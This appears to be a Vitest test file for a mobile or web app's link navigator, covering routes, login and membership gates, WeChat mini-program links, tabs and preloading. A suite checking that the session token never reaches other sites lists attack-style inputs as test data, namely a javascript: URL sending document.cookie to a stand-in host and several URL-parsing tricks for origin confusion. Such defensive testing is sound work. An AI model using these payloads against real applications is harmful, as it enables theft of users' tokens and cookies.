import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { Navigator, parseRouteName } from '@/common/app/navigator';
import { Registry } from '@/common/app/registry';
import { AppEvent, RootSetCurrentTabIndexEvent } from '@/common/event/app_event';
import { settings } from '@/common/global/settings';
import { LocalStorage } from '@/common/local_storage/local_storage';
import { memoryBackend } from '@/platform/key_value_store';
import { UnsupportedFeatureError } from '@/platform/native_plugin';
import { setWechatPlatform } from '@/platform/wechat';
import { AuthService } from '@/service/auth_service';
import { UserData } from '@/service/model/user_data';
import { App } from './app';
import { parseBrowserUrl } from './link';

const sheet = vi.hoisted(() => ({ answer: undefined as unknown }));
vi.mock('@/ui/src/actionsheet', () => ({ UiActionSheet: { show: vi.fn(async () => sheet.answer) } }));
vi.mock('@/ui/src/toast', () => ({ toast: vi.fn(async () => {}) }));
vi.mock('@/ui/src/copy_text', () => ({ copyAnyText: vi.fn(async () => {}) }));

const { toast } = await import('@/ui/src/toast');
App.setBrowserPage(async (url) => ({ name: `browser-object:${url}`, build: () => null }));
const BASE = settings.serviceBaseUrl;
const TOKEN = 'tok-1';

const ROUTES = [
  '/',
  '/404',
  '/browser',
  '/pages/company/company',
  '/pages/company/detail/detail',
  '/pages/user/vip/vip',
  '/pages/user/vip/buy/buy',
  '/pages/user/profile/authentication/authentication',
];

interface FakeAuth {
  user: UserData;
  isLoginOrToLogin: ReturnType<typeof vi.fn>;
  logout: ReturnType<typeof vi.fn>;
}

let auth: FakeAuth;
let navigator: Navigator;
const opened = () => navigator.routes.map((r) => r.name).slice(1);

function signIn(fields: { isVip?: boolean; isAuthentication?: boolean } = {}) {
  auth.user = UserData.fromJson({
    user_id: 7,
    is_vip: fields.isVip ?? false,
    is_authentication: fields.isAuthentication ?? false,
  });
  auth.isLoginOrToLogin.mockResolvedValue(true);
  LocalStorage.instance.setItem('user.token', TOKEN);
}

beforeEach(async () => {
  await LocalStorage.init(memoryBackend());
  Registry.reset();
  auth = {
    user: new UserData(),
    isLoginOrToLogin: vi.fn(async () => false),
    logout: vi.fn(async () => true),
  };
  Registry.put(AuthService, auth as unknown as AuthService);
  navigator = new Navigator({ history: false, registry: null });
  // The app's navigator is the shared one; tests swap a fresh one in.
  Object.defineProperty(Navigator, 'instance', { configurable: true, get: () => navigator });
  navigator.setRoutes(ROUTES.map((name) => ({ name, page: () => null, transition: 'none' as const })));
  navigator.ensureRoot('/');
  setWechatPlatform({ registerApp: async () => true, openMiniProgram: vi.fn(async () => true) });
  sheet.answer = undefined;
  vi.mocked(toast).mockClear();
});

afterEach(() => {
  setWechatPlatform(undefined);
});

describe('App.push opens', () => {
  it.each([
    ['   ', '/404'],
    ['/', '/404'],
    ['/nowhere', '/404'],
    ['pages/company/company', 'pages/company/company'],
    ['/pages/company/company?cate=2', '/pages/company/company?cate=2'],
    ['  /pages/company/detail/detail?id=7  ', '/pages/company/detail/detail?id=7'],
    ['/pages/company/detail/detail/extra', '/pages/company/detail/detail/extra'],
    ['https://a.b/c?d=1', `/browser?url=${encodeURIComponent('https://a.b/c?d=1')}`],
    [
      'browser://plugin/page/index/detail.html?name=policy',
      `/browser?url=${encodeURIComponent(`${BASE}/plugin/page/index/detail.html?name=policy`)}`,
    ],
    [
      'browser:///plugin/page/index/detail.html?name=policy',
      `/browser?url=${encodeURIComponent(`${BASE}/plugin/page/index/detail.html?name=policy`)}`,
    ],
  ])('%j as %j', async (link, route) => {
    void App.push(link);
    await vi.waitFor(() => expect(opened()).toEqual([route]));
  });

  it('yields false for the empty link and opens nothing', async () => {
    expect(await App.push('')).toBe(false);
    expect(opened()).toEqual([]);
  });

  it('resolves with what the opened page is closed with', async () => {
    const result = App.push('/pages/company/company');
    await vi.waitFor(() => expect(opened()).toHaveLength(1));
    navigator.pop('success');
    expect(await result).toBe('success');
  });

  it('does not open the route already on top again', async () => {
    void App.push('/pages/company/company?cate=1');
    await vi.waitFor(() => expect(opened()).toHaveLength(1));
    expect(await App.push('/pages/company/company?cate=1')).toBeUndefined();
    void App.push('/pages/company/company?cate=2');
    await vi.waitFor(() => expect(opened()).toHaveLength(2));
  });

  it.each([
    ['/pages/company/company?--redirect--', {}],
    ['/pages/company/company', { redirect: true }],
  ])('replaces the current page for %j %j, even with the same route', async (link, options) => {
    void App.push('/pages/company/company');
    await vi.waitFor(() => expect(opened()).toHaveLength(1));
    void App.push(link, options);
    await vi.waitFor(() => expect(opened()).toEqual([link]));
  });

  it('opens a web link as a page object when a context is given', async () => {
    void App.push('browser://plugin/page/index/detail.html?name=agreement', { context: {} });
    await vi.waitFor(() =>
      expect(opened()).toEqual([`browser-object:${BASE}/plugin/page/index/detail.html?name=agreement`]),
    );
  });
});

describe('App.push markers', () => {
  it.each(['notopen', '/pages/company/company?--notopen--', '/x?--notopen.android--'])(
    '%j shows "该功能暂未开放" and opens nothing',
    async (link) => {
      expect(await App.push(link)).toBeUndefined();
      expect(toast).toHaveBeenCalledWith('该功能暂未开放');
      expect(opened()).toEqual([]);
    },
  );

  it('opens a WeChat mini program in its release version', async () => {
    const wechat = { registerApp: async () => true, openMiniProgram: vi.fn(async () => true) };
    setWechatPlatform(wechat);
    expect(await App.push('wechat://gh_abc--token--')).toBe(true);
    expect(wechat.openMiniProgram).toHaveBeenCalledWith({
      username: 'gh_abc--token--',
      miniProgramType: 'release',
    });
    expect(auth.isLoginOrToLogin).not.toHaveBeenCalled();
  });

  it('says so when the mini program cannot open', async () => {
    setWechatPlatform({ registerApp: async () => false, openMiniProgram: async () => false });
    expect(await App.push('wechat://gh_abc')).toBeUndefined();
    expect(toast).toHaveBeenCalledWith('无法打开该小程序');
  });

  it('tells an app without the WeChat plugin that the feature is not in this version', async () => {
    setWechatPlatform({
      registerApp: async () => false,
      openMiniProgram: async () => {
        throw new UnsupportedFeatureError();
      },
    });
    expect(await App.push('wechat://gh_abc')).toBeUndefined();
    expect(toast).toHaveBeenCalledWith('当前版本暂不支持该功能');
    expect(toast).not.toHaveBeenCalledWith('无法打开该小程序');
  });

  it('a token link while signed out asks for sign-in and opens nothing when refused', async () => {
    expect(await App.push('/pages/company/company?--token--')).toBe(false);
    expect(auth.isLoginOrToLogin).toHaveBeenCalledTimes(1);
    expect(opened()).toEqual([]);
  });

  it.each([
    ['/pages/company/company?--token--', `/pages/company/company?token=${TOKEN}`],
    [
      'browser://plugin/page/index/detail.html?name=vip&--token--',
      `/browser?url=${encodeURIComponent(`${BASE}/plugin/page/index/detail.html?name=vip&token=${TOKEN}`)}`,
    ],
    [`${BASE}/plugin/x?--token--`, `/browser?url=${encodeURIComponent(`${BASE}/plugin/x?token=${TOKEN}`)}`],
    // Another site never receives the token; the marker goes and the sign-in is still asked for.
    [
      'https://elsewhere.example.org/x?a=1&--token--',
      `/browser?url=${encodeURIComponent('https://elsewhere.example.org/x?a=1')}`,
    ],
  ])('signed in, %j opens %j', async (link, route) => {
    signIn();
    void App.push(link);
    await vi.waitFor(() => expect(opened()).toEqual([route]));
    expect(auth.isLoginOrToLogin).toHaveBeenCalled();
  });

  it('sends a non-member to the membership page with the token instead', async () => {
    signIn({ isVip: false });
    void App.push('/pages/user/vip/buy/buy?--vip--');
    await vi.waitFor(() => expect(opened()).toEqual([`/pages/user/vip/vip?token=${TOKEN}`]));
  });

  it('lets a member through with the marker kept in the query', async () => {
    signIn({ isVip: true });
    void App.push('/pages/user/vip/buy/buy?--vip--');
    await vi.waitFor(() => expect(opened()).toEqual(['/pages/user/vip/buy/buy?--vip--']));
  });

  it('sends an unauthenticated user to identity authentication', async () => {
    signIn({ isAuthentication: false });
    void App.push('/pages/company/company?--authentication--');
    await vi.waitFor(() =>
      expect(opened()).toEqual([`/pages/user/profile/authentication/authentication?token=${TOKEN}`]),
    );
  });

  it.each([
    ['--vip--', '/pages/user/vip/buy/buy?--vip--'],
    ['--authentication--', '/pages/company/company?--authentication--'],
  ])('a refused gate for %s yields false', async (_marker, link) => {
    expect(await App.push(link)).toBe(false);
    expect(opened()).toEqual([]);
  });

  it.each([
    ['the item', { text: '确定', value: 'logout' }, 1],
    ['the cancel row', 'canceled', 0],
    ['outside', undefined, 0],
  ])(
    'the sign-out sheet answered with %s signs out %s time(s) and yields true',
    async (_name, answer, times) => {
      signIn();
      sheet.answer = answer;
      expect(await App.push('/pages/user/logout/logout')).toBe(true);
      expect(auth.logout).toHaveBeenCalledTimes(times);
      expect(vi.mocked(toast).mock.calls.some(([text]) => text === '已退出')).toBe(times === 1);
    },
  );
});

describe('App.push never hands the token to another site', () => {
  const OTHER = 'http://other.example';
  const serviceOrigin = new URL(BASE).origin;
  const enc = encodeURIComponent;

  /** What the browser page will load for an opened route: its "url" parameter, read as the page reads it. */
  function loadedBy(name: string): URL | undefined {
    if (name.startsWith('browser-object:')) return parseBrowserUrl(name.slice('browser-object:'.length));
    const { path, query } = parseRouteName(name);
    return path === '/browser' ? parseBrowserUrl(query.url) : undefined;
  }

  // Links as notices, pushes, rich text and web pages hand them over; all of them pass through here.
  it.each([
    `/browser?url=${OTHER}/x?--token--`,
    `/browser?url=${enc(`${OTHER}/x?--token--`)}`,
    `/browser?url=${enc(`${OTHER}/x?a=1`)}%26--token--`,
    ` /browser?url=${OTHER}/x?--token--`,
    `/browser?url=${OTHER}/x?--token--&--fullscreen--`,
    `/browser?url=${OTHER}/x?a=1&--fullscreen--&--token--`,
    `/browser?url=${enc(enc(`${OTHER}/x?--token--`))}`,
    '/browser?url=HTTP://other.example/?--token--',
    '/browser?url=hTtPs://other.example/?--token--',
    '/browser?url=//other.example/?--token--',
    '/browser?url=http:\\\\other.example\\?--token--',
    '/browser?url=/\\other.example/?--token--',
    `/browser?url=${BASE}@other.example/?--token--`,
    `/browser?url=${enc(`${BASE}@other.example/`)}?--token--`,
    `/browser?url=${BASE}.other.example/?--token--`,
    `/browser?url=${BASE}/ok&url=${OTHER}/?--token--`,
    `/browser/deeper?url=${OTHER}/?--token--`,
    `browser?url=${OTHER}/?--token--`,
    `/browser?url=javascript:fetch('${OTHER}/?'+document.cookie)//--token--`,
    `${OTHER}/x?--token--`,
    `${BASE}@other.example/?--token--`,
    `${BASE.replace('http:', 'https:')}/x?--token--`,
    'HTTP://other.example/?--token--',
  ])('%j opens without the token, after the sign-in gate', async (link) => {
    signIn();
    void App.push(link);
    await vi.waitFor(() => expect(opened()).toHaveLength(1));
    expect(auth.isLoginOrToLogin).toHaveBeenCalled();
    const [route] = opened();
    expect(route).not.toContain(TOKEN);
    expect(route).not.toContain('--token--');
    const url = loadedBy(route);
    if (url) expect(url.href).not.toContain(TOKEN);
  });

  it.each([`${OTHER}/x?--token--`, `${BASE}@other.example/?--token--`, `browser://plugin/x?--token--`])(
    'with a page context too: %j',
    async (link) => {
      signIn();
      void App.push(link, { context: {} });
      await vi.waitFor(() => expect(opened()).toHaveLength(1));
      const url = loadedBy(opened()[0]);
      expect(url?.origin === serviceOrigin).toBe(url?.href.includes(`token=${TOKEN}`));
    },
  );

  it.each([
    ['an app page', '/pages/company/company?--token--'],
    ['a service page', 'browser://plugin/x?--token--'],
    ['a service page at a user-info-looking path', 'browser://@other.example/?--token--'],
    ['a service address', `${BASE}/plugin/x?a=1&--token--`],
    ['a browser route to the service, encoded', `/browser?url=${enc(`${BASE}/plugin/x?--token--`)}`],
    ['a browser route to the service, as written', `/browser?url=${BASE}/plugin/x?--token--`],
    [
      'a browser route to the service in capitals',
      `/browser?url=${enc(`${BASE.toUpperCase()}/x?--token--`)}`,
    ],
  ])('%s still carries the token: %j', async (_case, link) => {
    signIn();
    void App.push(link);
    await vi.waitFor(() => expect(opened()).toHaveLength(1));
    const [route] = opened();
    const url = loadedBy(route);
    if (route.startsWith('/browser')) {
      expect(url?.origin).toBe(serviceOrigin);
      expect(url?.searchParams.get('token')).toBe(TOKEN);
    } else {
      expect(route).toBe(`/pages/company/company?token=${TOKEN}`);
    }
  });
});

describe('App.push tabs', () => {
  it.each([
    ['switchTab://pages/service', {}, '/pages/service'],
    ['/pages/service', { openType: 'switchTab' }, '/pages/service'],
    ['switchTab://service', {}, '/service'],
  ])('%j %j fires the tab event with %j', async (link, options, name) => {
    const heard = vi.fn();
    const off = AppEvent.instance.on(RootSetCurrentTabIndexEvent, (event) => heard(event.name));
    expect(await App.push(link, options)).toBeUndefined();
    await vi.waitFor(() => expect(heard).toHaveBeenCalledWith(name));
    expect(opened()).toEqual([]);
    off();
  });
});

describe('App.isAppRoute', () => {
  it.each([
    ['/pages/company/company', true],
    ['/pages/company/company?x=1#y', true],
    ['pages/company/company', true],
    ['/pages/company/company/more/segments', true],
    ['/pages/company', false],
    ['/', false],
    ['', false],
    ['/404', true],
  ])('%j is %s', (link, expected) => expect(App.isAppRoute(link)).toBe(expected));
});

describe('App helpers', () => {
  it('backHome closes pages down to the root frame', async () => {
    void App.push('/pages/company/company');
    void App.push('/pages/company/detail/detail?id=1');
    await vi.waitFor(() => expect(opened()).toHaveLength(2));
    App.backHome();
    expect(navigator.current?.name).toBe('/');
    App.back();
    expect(navigator.current?.name).toBe('/');
  });
});

describe('App.preload', () => {
  let preloaded: string[];
  let loginCode: ReturnType<typeof vi.fn<() => Promise<void>>>;

  beforeEach(() => {
    preloaded = [];
    navigator.setRoutes(
      ROUTES.map((name) => ({
        name,
        page: () => null,
        preload: async () => {
          preloaded.push(name);
        },
      })),
    );
    loginCode = vi.fn<() => Promise<void>>(async () => {});
    AuthService.setLoginPage(undefined, loginCode);
  });

  afterEach(() => AuthService.setLoginPage(undefined));

  it.each([
    ['/pages/company/detail/detail?id=7', ['/pages/company/detail/detail']],
    ['/nowhere', ['/404']],
    ['/', ['/404']],
    ['https://a.b/c', ['/browser']],
    ['browser://plugin/page/index/detail.html?name=policy', ['/browser']],
    ['switchTab://pages/service', []],
    ['wechat://gh_123', []],
    ['notopen', []],
    ['/pages/user/logout/logout', []],
    ['', []],
  ])('%j fetches the code of %j and opens nothing', (link, routes) => {
    App.preload(link);
    expect(preloaded).toEqual(routes);
    expect(opened()).toEqual([]);
    expect(auth.isLoginOrToLogin).not.toHaveBeenCalled();
  });

  it.each([
    ['a visitor', false, 1],
    ['a signed-in user', true, 0],
  ])('a link behind the sign-in gate also fetches the login page for %s', (_label, signedIn, times) => {
    if (signedIn) signIn();
    App.preload('/pages/user/vip/vip?--token--');
    expect(preloaded).toEqual(['/pages/user/vip/vip']);
    expect(loginCode).toHaveBeenCalledTimes(times);
  });
});
